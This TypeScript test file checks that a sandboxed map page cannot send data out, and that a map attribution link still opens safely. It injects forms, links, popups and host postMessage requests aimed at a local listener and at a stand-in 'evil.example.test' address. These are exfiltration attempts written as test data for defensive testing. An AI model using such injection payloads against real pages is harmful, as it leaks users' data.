// What the sandboxed page cannot send out by itself, through the real host: a form post and a
// popup to another address reach nothing (a local listener proves it), while an attribution
// link of the map still opens, through the host, in a new page with no way back.
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import type { Frame } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { hostFixture } from "./harness";
import { mapEntryScript } from "./map-entry-script";
import "./map-globals";

const WEB_BASE = "https://maps.example.test";
const host = hostFixture({ NEO_LATIR_MAPS_WEB_BASE: WEB_BASE });

/** An outside server that records every request it gets. */
let listener: Server;
let outside = "";
const arrived: string[] = [];

beforeAll(async () => {
  listener = createServer((request, response) => {
    arrived.push(`${request.method} ${request.url}`);
    response.end("received");
  });
  await new Promise<void>((resolve) => listener.listen(0, "127.0.0.1", resolve));
  outside = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
});
afterAll(async () => {
  await new Promise((resolve) => listener.close(resolve));
});

/** Adds an element to the page from outside its script, then clicks it as a person would. */
async function clickAdded(frame: Frame, markup: string, selector: string) {
  await frame.evaluate((html) => document.body.insertAdjacentHTML("beforeend", html), markup);
  await frame.click(selector);
}

const stillThePage = (frame: Frame) => frame.evaluate(() => location.href.startsWith("blob:null/"));

const askHost = (frame: Frame, url: string) =>
  frame.evaluate((address) => parent.postMessage({ type: "vesk:open-external", url: address }, "*"), url);

/** Ways out of the page; each is tried in a page of its own, since a refused post ends the page. */
const ATTEMPTS: [string, (frame: Frame) => Promise<unknown>][] = [
  [
    "a form posted by its button",
    (frame) =>
      clickAdded(
        frame,
        `<form method="post" action="${outside}/leak-form"><input name="d" value="secreto"><button id="leak">Enviar</button></form>`,
        "#leak",
      ),
  ],
  [
    "a form posted into a new context",
    (frame) =>
      clickAdded(
        frame,
        `<form method="post" target="_blank" action="${outside}/leak-form"><button id="leak">Enviar</button></form>`,
        "#leak",
      ),
  ],
  [
    "a form posted to the host's own address, which the frame may show",
    (frame) =>
      clickAdded(
        frame,
        `<form method="post" action="${host.server.url}space/leak-form"><button id="leak">Enviar</button></form>`,
        "#leak",
      ),
  ],
  [
    "a form submitted by script",
    (frame) =>
      frame.evaluate((address) => {
        const form = Object.assign(document.createElement("form"), { method: "post", action: address });
        document.body.append(form);
        form.submit();
      }, `${host.server.url}space/leak-form`),
  ],
  [
    "a link to a new context",
    (frame) => clickAdded(frame, `<a id="leak" href="${outside}/leak-link" target="_blank">x</a>`, "#leak"),
  ],
  [
    "a popup opened by script",
    async (frame) => {
      expect(await frame.evaluate((address) => window.open(address) !== null, `${outside}/leak-open`)).toBe(
        false,
      );
    },
  ],
  ["the host asked to open that address", (frame) => askHost(frame, `${outside}/leak-asked`)],
  [
    "the host asked to open another https address",
    (frame) => askHost(frame, "https://evil.example.test/leak"),
  ],
];

describe("leaving the sandboxed page", () => {
  it.each(ATTEMPTS)("reaches nothing with %s", async (_name, attempt) => {
    arrived.length = 0;
    const { page, frame } = await host.open();
    const context = page.context();
    // Whatever the browser sends, to the listener or to the host.
    const sent: string[] = [];
    context.on("request", (request) => {
      if (request.url().includes("leak")) sent.push(request.url());
    });
    await attempt(frame);
    await page.waitForTimeout(500);
    expect(arrived).toEqual([]);
    expect(sent).toEqual([]);
    expect(context.pages()).toHaveLength(1);
  });

  it("keeps the page in place when a popup is refused", async () => {
    const { frame } = await host.open();
    await clickAdded(frame, `<a id="leak" href="${outside}/leak-link" target="_blank">x</a>`, "#leak");
    expect(await stillThePage(frame)).toBe(true);
  });

  it("opens an attribution link of the map through the host, with no opener", async () => {
    const { page, frame } = await host.open();
    const context = page.context();
    await context.route(`${WEB_BASE}/**`, (route) =>
      route.fulfill({ contentType: "text/html", body: "<title>Avisos legales</title>" }),
    );
    await frame.evaluate(await mapEntryScript());
    await frame.evaluate(() => globalThis.__mapTest.mount({ baseStyle: "empty" }));
    await frame.waitForFunction(() => globalThis.__mapTest.log.ready > 0, undefined, { timeout: 30_000 });
    // The attribution starts folded: its button shows the links.
    await frame.click(".maplibregl-ctrl-attrib-button");
    const popup = context.waitForEvent("page");
    await frame.click("a.cobblemap-attrib-link >> text=Map data legal notices");
    const legal = await popup;
    await legal.waitForLoadState();
    expect(legal.url()).toBe(`${WEB_BASE}/maps/attribution_terms`);
    expect(await legal.evaluate(() => window.opener)).toBeNull();
    expect(await stillThePage(frame)).toBe(true);
  });
});
